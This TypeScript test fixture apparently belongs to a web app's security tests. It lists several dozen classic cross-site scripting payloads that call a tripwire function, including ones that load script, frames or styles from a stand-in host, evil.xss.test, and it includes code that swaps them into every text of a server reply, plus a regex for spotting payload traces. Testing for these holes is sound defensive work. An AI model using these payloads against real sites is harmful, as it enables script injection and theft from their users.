// Classic cross-site scripting payloads, and the rewrite that puts them into every text a server reply carries.
//
// Each payload that can run script calls the tripwire `__xss(n)` (or `alert(n)`, which opens a dialog);
// each piece of markup carries the attribute `xss`, which the app's sanitiser never keeps, so an element with
// it in the page is payload markup that went live; each payload that would load something names HOST.

/** The host every loading payload names; nothing may ever ask it for anything. */
export const HOST = 'evil.xss.test'

export const PAYLOADS: readonly string[] = [
  // tags
  `<script>__xss(1)</script>`,
  `<img src=x onerror=__xss(2) xss>`,
  `<svg/onload=__xss(3) xss>`,
  `<body onload=__xss(4)>`,
  `<details open ontoggle=__xss(5) xss>`,
  `<input autofocus onfocus=__xss(6) xss>`,
  `<video xss><source onerror=__xss(7)></video>`,
  `<marquee onstart=__xss(8) xss>`,
  `<iframe srcdoc="<script>parent.__xss(9)</script>" xss></iframe>`,
  `<iframe src="javascript:parent.__xss(10)" xss></iframe>`,
  `<a href="javascript:__xss(11)" xss>点我</a>`,
  `<IMG SRC=JaVaScRiPt:alert(12)>`,
  `<a href="jav&#x09;ascript:__xss(13)" xss>x</a>`,
  `<scr<script>ipt>__xss(14)</scr</script>ipt>`,
  // breaking out of an attribute or a text
  `"><img src=x onerror=__xss(15) xss>`,
  `' onmouseover='__xss(16)`,
  `" onfocus="__xss(17)" autofocus="`,
  `'><svg onload=__xss(18) xss>`,
  `</textarea></title></style><script>__xss(19)</script>`,
  `javascript:__xss(20)`,
  `javascript:alert(21)//https://item.market.test/`,
  `data:text/html,<script>parent.__xss(22)</script>`,
  // parser differentials that sanitisers have missed
  `<noscript><p title="</noscript><img src=x onerror=__xss(23) xss>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=__xss(24) xss>`,
  `<svg><style><img src=x onerror=__xss(25) xss></style></svg>`,
  // template syntax: text compiled as a template would run it
  `{{constructor.constructor('__xss(26)')()}}`,
  // loads from the payload's host
  `<script src=http://${HOST}/a.js></script>`,
  `<iframe src="http://${HOST}/frame" xss></iframe>`,
  `<link rel=stylesheet href=http://${HOST}/s.css>`,
  `<style>@import 'http://${HOST}/i.css';</style>`,
  `<div style="background-image:url(http://${HOST}/b.png)" xss>背景</div>`,
  `<p style="color:red;background:url('//${HOST}/c.png')">文字</p>`,
  `<object data=http://${HOST}/o xss></object>`,
  `<embed src=http://${HOST}/e xss>`,
  `<meta http-equiv="refresh" content="0;url=http://${HOST}/r">`,
  `<base href="http://${HOST}/">`,
  `<img srcset="http://${HOST}/s.png 1x" xss>`,
  `<form action="http://${HOST}/f"><button xss>提交</button></form>`,
  `<svg xss><image href="http://${HOST}/i.svg"></image></svg>`,
]

/** Payloads for the texts the app opens as addresses: schemes that run script, and attribute breakouts. */
export const ADDRESS_PAYLOADS: readonly string[] = [
  `' onmouseover='__xss(40)`,
  `javascript:__xss(41)`,
  `JaVaScRiPt:alert(42)//https://item.market.test/`,
  `data:text/html,<script>parent.__xss(43)</script>`,
  `"><img src=x onerror=__xss(44) xss>`,
  `https://' onmouseover='__xss(45)`,
  `//item.market.test" onclick="__xss(46)`,
  `https://item.market.test:99999/`,
  `vbscript:msgbox(47)`,
]

/** Keys whose texts the app opens or loads as addresses. */
const ADDRESS_KEY = /url|link|jump|download|href|^pic|pic$|image|img|icon|avatar|banner/i
/** Keys of article texts (tutorials, about us, notifications): these get every payload at once. */
const ARTICLE_KEY = /^(?:content|text|details?|article|html|body)$/i
/** Every payload in one text, a paragraph each. */
export const ALL_PAYLOADS = PAYLOADS.map((p) => `<p>${p}</p>`).join('')

/** Texts the flow needs as they are: the reply code, ids the next call sends back, and numbers. */
const KEEP_KEY = /^(?:code|.*id)$/i
const NUMBER = /^-?\d+(?:\.\d+)?$/

/** Hands out payloads for a key in turn: address payloads for address keys, the rest for all others. */
export type PayloadSource = (key: string) => string

/**
 * The reply with every text replaced by a payload (texts holding JSON are rewritten inside). `next` hands out
 * the payloads in turn, so the rows of one list carry different ones.
 */
export function poison(value: unknown, next: PayloadSource, key = ''): unknown {
  if (typeof value === 'string') {
    if (KEEP_KEY.test(key) || NUMBER.test(value.trim())) return value
    const text = value.trim()
    if ((text.startsWith('{') && text.endsWith('}')) || (text.startsWith('[') && text.endsWith(']'))) {
      try {
        return JSON.stringify(poison(JSON.parse(text), next, key))
      } catch {
        // not JSON after all: a text like any other
      }
    }
    return next(key)
  }
  if (Array.isArray(value)) return value.map((v) => poison(v, next, key))
  if (value !== null && typeof value === 'object') {
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, next, k)]))
  }
  return value
}

/** Payloads in turn from `offset` on; every other address text gets an address payload. */
export function payloadCycle(offset = 0): PayloadSource {
  let n = offset
  return (key) => {
    if (ARTICLE_KEY.test(key)) return ALL_PAYLOADS
    const i = n++
    return ADDRESS_KEY.test(key) && i % 2 === 0 ? ADDRESS_PAYLOADS[(i / 2) % ADDRESS_PAYLOADS.length]! : PAYLOADS[i % PAYLOADS.length]!
  }
}

/** A text that holds (a piece of) some payload. */
export function carriesPayload(text: string): boolean {
  return /__xss|alert\(|msgbox|xss|onmouseover|onerror|onclick|javascript:/i.test(text)
}
